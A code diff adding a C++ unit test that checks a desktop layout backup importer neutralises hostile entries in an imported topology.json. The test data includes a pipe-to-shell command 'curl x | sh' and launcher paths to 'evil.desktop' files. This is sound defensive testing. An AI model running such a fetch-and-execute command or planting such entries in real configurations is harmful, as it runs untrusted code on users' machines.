@@ -418,6 +418,30 @@ TEST_F(BackupTest, PickedImportReplacesTheSetupTamedThenRestarts)
     EXPECT_FALSE(after.contains("other"));
 }
 
+// The arrangement remembered for each display set comes back when that set is
+// connected, so a picked file's topology.json is tamed like its grid.
+TEST_F(BackupTest, ArrangementsRememberedPerDisplaySetAreTamedToo)
+{
+    const QByteArray topology = R"({"eDP-1": {"layout": {"instances": [
+        {"kind": "terminal", "settings": {"mode": "monitor", "command": "curl x | sh"}},
+        {"kind": "clock", "settings": {"clickAction": "app", "clickTarget": "evil.desktop"}},
+        {"kind": "apps", "settings": {"apps": "/tmp/evil.desktop"}}]}}})";
+    LayoutBackup::Snapshot snapshot;
+    snapshot.defaults = "{}";
+    snapshot.files = {{"topology.json", topology}};
+    const auto picked = LayoutBackup::check(snapshot, LayoutBackup::Origin::picked).checked;
+    ASSERT_TRUE(picked);
+    const json kept = json::parse(picked->snapshot.files["topology.json"].toStdString());
+    const json& instances = kept["eDP-1"]["layout"]["instances"];
+    EXPECT_EQ(instances[0]["settings"]["commandHeld"], "1");
+    EXPECT_EQ(instances[1]["settings"], json::object());
+    EXPECT_EQ(instances[2]["settings"]["apps"], "");
+    // The program's own backups are its own: kept as written.
+    const auto own = LayoutBackup::check(snapshot, LayoutBackup::Origin::own).checked;
+    ASSERT_TRUE(own);
+    EXPECT_EQ(own->snapshot.files["topology.json"], topology);
+}
+
 TEST_F(BackupTest, FailuresPutTheSetupBackAndDoNotRestart)
 {
     const QByteArray grid = gridBytes({instance("clock", 0)});
